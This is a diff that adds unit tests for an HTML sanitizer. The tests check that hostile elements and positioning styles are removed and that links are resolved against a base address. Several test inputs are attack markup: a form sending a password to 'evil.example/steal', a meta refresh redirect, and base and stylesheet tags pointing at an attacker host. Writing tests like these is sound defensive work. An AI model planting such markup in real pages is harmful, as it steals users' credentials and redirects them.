@@ -67,4 +67,41 @@ describe('sanitizeHtml', () => {
   ])('answers "" for %s', (_name, value) => {
     expect(sanitizeHtml(value)).toBe('')
   })
+
+  it.each([
+    ['a style element', '<style>ion-tab-bar{display:none!important}</style><p>x</p>', 'style'],
+    ['a form', '<form action="https://evil.example/steal"><input name="password"></form>', 'form'],
+    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>', 'link'],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>x</p>', 'meta'],
+    ['a base element', '<base href="https://evil.example/"><p>x</p>', 'base'],
+  ])('drops %s', (_name, html, selector) => {
+    const host = parse(html)
+    expect(host.querySelector(selector)).toBeNull()
+    expect(host.innerHTML).not.toContain('display:none')
+  })
+
+  it.each([
+    ['position: fixed', 'position: fixed; inset: 0; color: red'],
+    ['sticky, in capitals, important', 'POSITION: Sticky !important; color: red'],
+  ])('removes %s from inline styles and keeps the rest', (_name, style) => {
+    const div = parse(`<div style="${style}">x</div>`).querySelector('div')!
+    expect(div.style.position).toBe('')
+    expect(div.style.color).toBe('red')
+  })
+
+  it('resolves relative addresses against the site, keeps in-page anchors and opens other links outside', () => {
+    const base = 'https://site.example/sub'
+    const host = document.createElement('div')
+    host.innerHTML = sanitizeHtml(
+      '<a href="#faq">FAQ</a><a href="/contact/">Contact</a><a href="about">About</a>' +
+        '<img src="/wp-content/uploads/a.jpg" srcset="/wp-content/uploads/a-300.jpg 300w, https://cdn.example/a-600.jpg 600w">',
+      { base },
+    )
+    const links = Array.from(host.querySelectorAll('a'))
+    expect(links.map((a) => a.getAttribute('href'))).toEqual(['#faq', 'https://site.example/contact/', 'https://site.example/sub/about'])
+    expect(links.map((a) => a.getAttribute('target'))).toEqual([null, '_blank', '_blank'])
+    const img = host.querySelector('img')!
+    expect(img.getAttribute('src')).toBe('https://site.example/wp-content/uploads/a.jpg')
+    expect(img.getAttribute('srcset')).toBe('https://site.example/wp-content/uploads/a-300.jpg 300w, https://cdn.example/a-600.jpg 600w')
+  })
 })
